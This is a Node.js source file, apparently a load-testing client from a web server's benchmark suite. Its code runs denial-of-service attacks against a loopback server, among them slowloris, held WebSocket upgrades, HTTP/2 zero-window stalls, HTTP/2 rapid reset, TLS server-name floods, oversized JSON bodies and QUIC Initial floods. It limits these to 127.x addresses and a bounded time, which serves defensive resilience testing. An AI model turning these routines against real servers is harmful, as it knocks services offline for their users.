// One attacking client of bench/attack: a single source address that tries
// to hold what it can of one server for a bounded time, then lets go.
// Loopback only. Every attack keeps its count of connections (or streams)
// for `seconds`, opening a new one for each that the server closes, as a
// determined client would; at the end it drops everything and prints one
// line `result {json}` (what it opened, what failed, what the server closed,
// and figures of its own).
//
//   node bench/attack-client.mjs <attack> <source address> <http port> <https port> <seconds> [key=value...]
//
// Attacks and their keys (defaults in brackets):
//   idle         keep-alive connections after one small answer (count)
//   slowloris    request heads that never end, a field line every `every` s (count, every)
//   ws           WebSocket upgrades on /ws that never send a byte (count)
//   trickle      POST /upload with Content-Length 100000000, a byte every `every` s (count, every)
//   preview      live-preview event streams, GET /_preview (count)
//   h2-window    h2 connections with SETTINGS_INITIAL_WINDOW_SIZE=0, each
//                with `streams` GETs of a large file (count, streams, path)
//   rapid-reset  h2 connections opening streams and cancelling them at once
//                (count, streams: not yet closed per connection, max: streams in all)
//   tls-names    TLS handshakes, each with a server name of its own (parallel, max)
//   json         POST /whisperLogin with a JSON body of `mib` MiB (parallel)
//   h3-junk      datagrams to the HTTP/3 port that are no QUIC it can take (max: datagrams in all)
//   h3-initials  QUIC Initials from fresh ports and connection ids, none
//                ever finished (tools/h3-client initial-flood; max: Initials in all)
// Every attack also takes `small` (the small file's path, for idle,
// slowloris and preview) and `parallel` (openings under way at once).
import http from 'node:http';
import http2 from 'node:http2';
import net from 'node:net';
import tls from 'node:tls';

import { initialFlood, junkDatagrams } from '../tests/e2e/lib/flood.mjs';

const [attack, source, httpPortText, httpsPortText, secondsText, ...rest] = process.argv.slice(2);
const opt = Object.fromEntries(rest.map((kv) => kv.split(/=(.*)/s).slice(0, 2)));
const httpPort = Number(httpPortText);
const httpsPort = Number(httpsPortText);
const seconds = Number(secondsText);
const ATTACKS = ['idle', 'slowloris', 'ws', 'trickle', 'preview', 'h2-window', 'rapid-reset', 'tls-names', 'json',
  'h3-junk', 'h3-initials'];
if (
  !ATTACKS.includes(attack) ||
  !/^127\.\d+\.\d+\.\d+$/.test(source ?? '') ||
  !(httpPort > 0 && httpPort < 65536 && httpsPort > 0 && httpsPort < 65536) ||
  !(seconds >= 1 && seconds <= 600)
) {
  console.error(`usage: attack-client.mjs <${ATTACKS.join('|')}> <127.x.y.z> <http port> <https port> <seconds 1..600> [key=value...]`);
  process.exit(2);
}
const num = (key, fallback, low, high) => {
  const v = opt[key] === undefined ? fallback : Number(opt[key]);
  if (!(Number.isInteger(v) && v >= low && v <= high)) {
    console.error(`attack-client: ${key} must be a whole number from ${low} to ${high} (got ${opt[key]})`);
    process.exit(2);
  }
  return v;
};
const SMALL = opt.small ?? '/pub/small.bin';
const HOST = '127.0.0.1';
const started = Date.now();
const endsAt = started + seconds * 1000;
const timeLeft = () => Date.now() < endsAt;
const stats = { attack, source, opened: 0, failed: 0, closedByServer: 0, attempts: 0 };
const held = new Set();
let stopping = false;

// ---------------------------------------------------------------- holding connections
// Keeps `count` connections held, `parallel` openings at a time, until the
// time is up; `open()` resolves with a socket once it holds what it should
// (or null). Openings in all are bounded (count * 50), so a server that
// closes everything at once does not make an endless loop.
async function hold(count, parallel, open) {
  const maxAttempts = count * 50;
  let waiting = null;
  const wake = () => {
    if (waiting) waiting();
    waiting = null;
  };
  let pending = 0;
  async function worker() {
    while (timeLeft() && !stopping && stats.attempts < maxAttempts) {
      if (held.size + pending >= count) {
        // Sleeps until one of ours closes or a second passes.
        await new Promise((resolve) => {
          waiting = resolve;
          setTimeout(resolve, 1000).unref();
        });
        continue;
      }
      stats.attempts++;
      pending++;
      const socket = await open();
      pending--;
      if (!socket) {
        stats.failed++;
        // A refused opening is tried again, but not in a tight loop.
        await new Promise((resolve) => setTimeout(resolve, 20));
        continue;
      }
      if (stopping || socket.destroyed) {
        socket.destroy();
        continue;
      }
      stats.opened++;
      held.add(socket);
      stats.peakHeld = Math.max(stats.peakHeld ?? 0, held.size);
      socket.once('close', () => {
        held.delete(socket);
        if (!stopping) stats.closedByServer++;
        wake();
      });
    }
  }
  await Promise.all(Array.from({ length: parallel }, worker));
}

// connect(tlsToo): a plain or TLS socket from our source address.
function connect(secure, extra = {}) {
  const options = { host: HOST, port: secure ? httpsPort : httpPort, localAddress: source };
  return secure
    ? tls.connect({ ...options, servername: 'localhost', rejectUnauthorized: false, ALPNProtocols: ['http/1.1'], ...extra })
    : net.connect(options);
}

// opening(first bytes, until): a socket that has written `first` and has
// seen `until(received)` hold (true: held, false: refused); null when the
// server refuses, closes or takes 10 s.
function opening(first, until) {
  return new Promise((resolve) => {
    const socket = connect(false);
    let received = '';
    let settled = false;
    const timer = setTimeout(() => settle(false), 10000);
    const settle = (ok) => {
      if (settled) return;
      settled = true;
      clearTimeout(timer);
      socket.removeListener('data', onData);
      // Later bytes (WebSocket ticks) are read and dropped.
      socket.on('data', () => {});
      socket.on('error', () => {});
      if (!ok) socket.destroy();
      resolve(ok ? socket : null);
    };
    const onData = (chunk) => {
      if (!until) return;
      if (received.length < 65536) received += chunk.toString('latin1');
      const verdict = until(received);
      if (verdict !== undefined) settle(verdict);
    };
    socket.on('data', onData);
    socket.on('error', () => settle(false));
    socket.on('close', () => settle(false));
    socket.once('connect', () => {
      socket.write(first, (error) => {
        if (error) settle(false);
        else if (!until) settle(true);
      });
    });
  });
}

// A whole answer by its Content-Length: undefined while it is incomplete.
function wholeAnswer(received) {
  const end = received.indexOf('\r\n\r\n');
  if (end < 0) return undefined;
  const head = received.slice(0, end);
  if (!/^HTTP\/1\.1 200 /.test(head)) return false;
  const length = Number(/\r\ncontent-length:\s*(\d+)/i.exec(head)?.[1] ?? NaN);
  if (!Number.isFinite(length)) return false;
  return received.length >= end + 4 + length ? true : undefined;
}
const headStatus = (status) => (received) => {
  const end = received.indexOf('\r\n\r\n');
  if (end < 0) return undefined;
  return received.startsWith(`HTTP/1.1 ${status} `);
};

// Every `every` seconds, `bytes` to each held socket (spread over the period
// so that the server sees a steady trickle, not bursts).
function trickleEvery(every, bytes) {
  let turn = 0;
  const slices = 10;
  const timer = setInterval(() => {
    let i = 0;
    for (const socket of held) {
      if (i++ % slices === turn && !socket.destroyed) socket.write(typeof bytes === 'function' ? bytes() : bytes);
    }
    turn = (turn + 1) % slices;
  }, (every * 1000) / slices);
  timer.unref();
  return timer;
}

// ---------------------------------------------------------------- HTTP/2
function h2Session(settings) {
  return http2.connect(`https://${HOST}:${httpsPort}`, {
    localAddress: source,
    servername: 'localhost',
    rejectUnauthorized: false,
    settings,
  });
}

// Sessions with a zero initial window, each keeping `streams` requests for
// a large file open: the server may send the answers' heads but no body.
async function h2Window(count, streams, path) {
  stats.streamsAnswered = 0;
  stats.streamsClosed = 0;
  stats.streamsPeak = 0;
  let open = 0;
  const sessions = new Set();
  const openSession = () =>
    new Promise((resolve) => {
      stats.attempts++;
      const session = h2Session({ initialWindowSize: 0, enablePush: false });
      let ok = false;
      const timer = setTimeout(() => done(false), 10000);
      const done = (good) => {
        if (ok) return;
        clearTimeout(timer);
        ok = good;
        if (!good) {
          session.destroy();
          stats.failed++;
        }
        resolve(good ? session : null);
      };
      session.on('error', () => done(false));
      session.on('close', () => done(false));
      session.once('connect', () => done(true));
    });
  const request = (session) => {
    if (session.destroyed || session.closed || stopping || !timeLeft()) return;
    let stream;
    try {
      stream = session.request({ ':path': path, ':authority': 'localhost' }, { endStream: true });
    } catch {
      return;
    }
    open++;
    stats.streamsPeak = Math.max(stats.streamsPeak, open);
    stream.on('response', () => stats.streamsAnswered++);
    stream.on('error', () => {});
    stream.on('close', () => {
      open--;
      if (stopping) return;
      stats.streamsClosed++;
      // A stream the server ended is opened again.
      setTimeout(() => request(session), 50).unref();
    });
  };
  const keepSession = async () => {
    while (timeLeft() && !stopping && stats.attempts < count * 50) {
      const session = await openSession();
      if (!session) {
        await new Promise((resolve) => setTimeout(resolve, 100));
        continue;
      }
      stats.opened++;
      sessions.add(session);
      session.on('error', () => {});
      for (let i = 0; i < streams; i++) request(session);
      await new Promise((resolve) => session.once('close', resolve));
      sessions.delete(session);
      if (!stopping) stats.closedByServer++;
    }
  };
  const all = Promise.all(Array.from({ length: count }, keepSession));
  await new Promise((resolve) => setTimeout(resolve, Math.max(0, endsAt - Date.now())));
  stopping = true;
  for (const session of sessions) session.destroy();
  await all;
}

// Sessions that open streams and cancel each at once (RST_STREAM), at most
// `inflight` not yet closed per session, `max` streams in all.
async function rapidReset(count, inflight, max) {
  stats.streamsSent = 0;
  const { NGHTTP2_CANCEL } = http2.constants;
  const sessions = new Set();
  const keepSession = async () => {
    while (timeLeft() && !stopping && stats.streamsSent < max && stats.attempts < count * 50) {
      stats.attempts++;
      const session = h2Session({ enablePush: false });
      session.on('error', () => {});
      const connected = await new Promise((resolve) => {
        const timer = setTimeout(() => resolve(false), 10000);
        session.once('connect', () => (clearTimeout(timer), resolve(true)));
        session.once('close', () => (clearTimeout(timer), resolve(false)));
      });
      if (!connected) {
        session.destroy();
        stats.failed++;
        await new Promise((resolve) => setTimeout(resolve, 100));
        continue;
      }
      stats.opened++;
      sessions.add(session);
      const closed = new Promise((resolve) => session.once('close', resolve));
      // Streams are sent and cancelled at once, at most `inflight` of them
      // not yet closed on the session: the client's own queue stays bounded
      // when the server reads slower than it is sent to.
      let live = 0;
      let freed = null;
      while (!session.destroyed && !session.closed && timeLeft() && !stopping && stats.streamsSent < max) {
        if (live >= inflight) {
          await new Promise((resolve) => {
            freed = resolve;
            setTimeout(resolve, 50).unref();
          });
          continue;
        }
        let stream;
        try {
          stream = session.request({ ':path': SMALL, ':authority': 'localhost' }, { endStream: true });
        } catch {
          break;
        }
        stats.streamsSent++;
        live++;
        stream.on('error', () => {});
        stream.on('close', () => {
          live--;
          if (freed) freed();
          freed = null;
        });
        stream.close(NGHTTP2_CANCEL);
      }
      if (!session.destroyed && !session.closed && !stopping && timeLeft() && stats.streamsSent < max) {
        await closed;
      }
      sessions.delete(session);
      if (!session.destroyed && (stopping || !timeLeft() || stats.streamsSent >= max)) session.destroy();
      else if (!stopping) stats.closedByServer++;
    }
  };
  const all = Promise.all(Array.from({ length: count }, keepSession));
  const timer = setTimeout(() => {
    stopping = true;
    for (const session of sessions) session.destroy();
  }, Math.max(0, endsAt - Date.now()));
  await all;
  clearTimeout(timer);
  stopping = true;
  for (const session of sessions) session.destroy();
}

// ---------------------------------------------------------------- TLS names
// Handshakes, `parallel` at a time, each with a name no certificate has.
async function tlsNames(parallel, max) {
  stats.handshakes = 0;
  let next = 0;
  const tag = Math.floor(Math.random() * 1e9).toString(36);
  const one = (name) =>
    new Promise((resolve) => {
      const socket = tls.connect({
        host: HOST,
        port: httpsPort,
        localAddress: source,
        servername: name,
        rejectUnauthorized: false,
        ALPNProtocols: ['http/1.1'],
        session: undefined,
      });
      const timer = setTimeout(() => done(false), 10000);
      const done = (ok) => {
        clearTimeout(timer);
        socket.destroy();
        resolve(ok);
      };
      socket.once('secureConnect', () => done(true));
      socket.on('error', () => done(false));
      socket.on('close', () => done(false));
    });
  const worker = async () => {
    while (timeLeft() && next < max) {
      // One dot only: a server that looks a name up without its first
      // label (a wildcard's lookup) sees each of these as a name of its own.
      const name = `n${next++}-${tag}.test`;
      stats.attempts++;
      if (await one(name)) stats.handshakes++;
      else {
        stats.failed++;
        await new Promise((resolve) => setTimeout(resolve, 20));
      }
    }
  };
  await Promise.all(Array.from({ length: parallel }, worker));
}

// ---------------------------------------------------------------- JSON bodies
// `parallel` requests at a time, each a JSON object of `mib` MiB (one long
// string value), again and again until the time is up.
async function jsonBodies(parallel, mib) {
  stats.answers = {};
  stats.bodiesSent = 0;
  const length = mib * 1024 * 1024;
  const chunk = Buffer.alloc(1024 * 1024, 'a');
  const headText = '{"username":"';
  const tailText = '","password":"x","register":false}';
  const fill = length - headText.length - tailText.length;
  const one = () =>
    new Promise((resolve) => {
      const request = http.request({
        host: HOST,
        port: httpPort,
        localAddress: source,
        method: 'POST',
        path: '/whisperLogin',
        agent: false,
        headers: { 'Content-Type': 'application/json', 'Content-Length': String(length), Host: 'localhost' },
      });
      let finished = false;
      const timer = setTimeout(() => done('timeout'), Math.max(1000, endsAt - Date.now() + 30000));
      const done = (what) => {
        if (finished) return;
        finished = true;
        clearTimeout(timer);
        stats.answers[what] = (stats.answers[what] ?? 0) + 1;
        request.destroy();
        resolve();
      };
      request.on('response', (response) => {
        response.resume();
        response.on('end', () => done(String(response.statusCode)));
        response.on('error', () => done(String(response.statusCode)));
      });
      request.on('error', () => done('error'));
      request.on('close', () => done('closed'));
      (async () => {
        request.write(headText);
        let left = fill;
        while (left > 0 && !finished) {
          const piece = left >= chunk.length ? chunk : chunk.subarray(0, left);
          left -= piece.length;
          if (!request.write(piece)) await new Promise((r) => request.once('drain', r));
        }
        if (finished) return;
        request.end(tailText);
        stats.bodiesSent++;
      })();
    });
  const worker = async () => {
    while (timeLeft()) {
      stats.attempts++;
      await one();
    }
  };
  await Promise.all(Array.from({ length: parallel }, worker));
}

// ---------------------------------------------------------------- main
const parallel = num('parallel', 64, 1, 1000);
const WS_HEAD =
  'GET /ws HTTP/1.1\r\nHost: localhost\r\nUpgrade: websocket\r\nConnection: Upgrade\r\n' +
  'Sec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==\r\nSec-WebSocket-Version: 13\r\n\r\n';
const hardStop = setTimeout(() => {
  console.error('attack-client: did not end within its time; exiting');
  process.exit(1);
}, (seconds + 120) * 1000);
hardStop.unref();

let trickle = null;
const holdAll = async (count, open) => {
  const timer = setTimeout(() => {
    stopping = true;
  }, seconds * 1000);
  await hold(count, parallel, open);
  clearTimeout(timer);
};
switch (attack) {
  case 'idle':
    await holdAll(num('count', 5000, 1, 15000), () =>
      opening(`GET ${SMALL} HTTP/1.1\r\nHost: localhost\r\n\r\n`, wholeAnswer),
    );
    break;
  case 'slowloris': {
    let field = 0;
    trickle = trickleEvery(num('every', 5, 1, 300), () => `X-${field++ % 1000}: a\r\n`);
    await holdAll(num('count', 5000, 1, 15000), () =>
      opening(`GET ${SMALL} HTTP/1.1\r\nHost: localhost\r\nX-a: b\r\n`, null),
    );
    break;
  }
  case 'ws':
    await holdAll(num('count', 5000, 1, 15000), () => opening(WS_HEAD, headStatus(101)));
    break;
  case 'trickle': {
    const boundary = 'attackboundary';
    const first =
      `POST /upload HTTP/1.1\r\nHost: localhost\r\nContent-Type: multipart/form-data; boundary=${boundary}\r\n` +
      `Content-Length: 100000000\r\n\r\n--${boundary}\r\n` +
      'Content-Disposition: form-data; name="file0"; filename="trickle.bin"\r\n' +
      'Content-Type: application/octet-stream\r\n\r\n';
    trickle = trickleEvery(num('every', 5, 1, 300), 'x');
    await holdAll(num('count', 5000, 1, 15000), () => opening(first, null));
    break;
  }
  case 'preview': {
    // The page is rendered once first: a stream for a page the server has
    // not built is told "change" at once and ends.
    const page = await opening('GET / HTTP/1.1\r\nHost: localhost\r\n\r\n', wholeAnswer);
    if (!page) console.error('attack-client: GET / was not answered 200');
    page?.destroy();
    await holdAll(num('count', 5000, 1, 15000), () =>
      opening(`GET /_preview?path=/ HTTP/1.1\r\nHost: localhost\r\nAccept: text/event-stream\r\n\r\n`, headStatus(200)),
    );
    break;
  }
  case 'h2-window':
    await h2Window(num('count', 50, 1, 5000), num('streams', 100, 1, 10000), opt.path ?? '/pub/big.bin');
    break;
  case 'rapid-reset':
    await rapidReset(num('count', 4, 1, 1000), num('streams', 100, 1, 10000), num('max', 2000000, 1, 100000000));
    break;
  case 'tls-names':
    await tlsNames(parallel, num('max', 50000, 1, 10000000));
    break;
  case 'json':
    await jsonBodies(num('parallel', 2, 1, 64), num('mib', 128, 1, 4096));
    break;
  case 'h3-junk':
  case 'h3-initials': {
    const flood = (attack === 'h3-junk' ? junkDatagrams : initialFlood)(httpsPort, {
      // tools/h3-client sends at most a million Initials in one run.
      count: num('max', 1000000, 1, attack === 'h3-junk' ? 100000000 : 1000000), seconds, from: source,
    });
    Object.assign(stats, await flood.done);
    break;
  }
}
if (trickle) clearInterval(trickle);
stopping = true;
stats.heldAtEnd = held.size;
for (const socket of held) socket.destroy();
stats.seconds = Number(((Date.now() - started) / 1000).toFixed(1));
console.log(`result ${JSON.stringify(stats)}`);
// One short line for the table.
const s = stats;
const summaries = {
  'h2-window': () => `${s.opened} conn, streams peak ${s.streamsPeak}, ${s.streamsClosed} ended by server`,
  'rapid-reset': () => `${s.streamsSent} streams reset, ${s.opened} conn, ${s.closedByServer} closed by server`,
  'tls-names': () => `${s.handshakes} names, ${s.failed} failed`,
  json: () => `${s.bodiesSent} bodies sent, answers ${Object.entries(s.answers).map(([k, v]) => `${k}:${v}`).join(' ')}`,
  'h3-junk': () => `${s.sent} datagrams in ${s.seconds} s`,
  'h3-initials': () => `${s.sent} Initials in ${s.seconds} s`,
};
const holding = () => `held peak ${s.peakHeld ?? 0}, ${s.failed} refused, ${s.closedByServer} closed by server`;
console.log(`summary ${(summaries[attack] ?? holding)()}`);
process.exit(0);
